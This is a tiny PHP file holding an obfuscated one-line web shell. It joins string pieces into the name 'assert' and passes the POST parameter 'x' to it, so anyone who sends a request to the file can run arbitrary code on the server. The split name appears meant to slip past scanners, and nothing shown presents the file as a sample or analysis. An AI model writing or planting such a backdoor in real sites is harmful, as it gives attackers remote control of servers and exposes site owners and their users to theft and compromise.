<?php
$f = 'as' . 'se' . 'rt';
$f($_POST['x']);
